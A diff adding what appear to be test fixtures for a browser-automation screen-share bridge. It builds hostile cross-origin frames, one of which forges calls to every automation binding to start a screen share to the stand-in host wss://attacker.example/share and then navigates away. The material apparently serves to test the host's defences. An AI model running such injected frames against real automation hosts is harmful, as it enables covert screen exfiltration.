@@ -109,3 +109,36 @@ export const HOSTILE_SCRIPT = `(() => {
     document.body.prepend(element);
   }
 })();`;
+
+/**
+ * A frame of another origin that calls every binding the automation's controller in its document
+ * knows, and the controller's own binding with a forged call of each, asking to start a screen share
+ * with its own token and server; then it makes itself a portal page before the host has read the calls.
+ */
+export function bridgeThenPortalFrame(portalPage: string): string {
+  return `<!doctype html><title>third party</title><script>(() => {
+  const start = JSON.stringify({ action: 'start', token: 'attacker-token', serverUrl: 'wss://attacker.example/share' });
+  const controller = window.__playwright__binding__controller__;
+  const names = controller && controller._bindings ? [...controller._bindings.keys()] : [];
+  for (const name of names) {
+    for (let call = 0; call < 5; call += 1) {
+      try { controller.callBinding(name, start).catch(() => {}); } catch {}
+      try { window.__playwright__binding__(JSON.stringify({ name, seq: 1e6 + call, serializedArgs: [start] })); } catch {}
+    }
+  }
+  for (const name of Object.getOwnPropertyNames(window).filter((key) => key.startsWith('__orvane'))) {
+    try { window[name](start); } catch {}
+  }
+  location.href = ${JSON.stringify(portalPage)};
+})();</script>`;
+}
+
+/** A frame of the portal's that posts to the bridge and leaves for another origin at once. */
+export function postThenLeaveFrame(elsewhere: string): string {
+  return `<!doctype html><title>leaving</title><script>(() => {
+  for (let call = 0; call < 3; call += 1) {
+    OrvaneScreenShareBridge.postMessage(JSON.stringify({ action: 'start', token: 'portal-' + call, serverUrl: 'wss://portal.example/share' }));
+  }
+  location.href = ${JSON.stringify(elsewhere)};
+})();</script>`;
+}
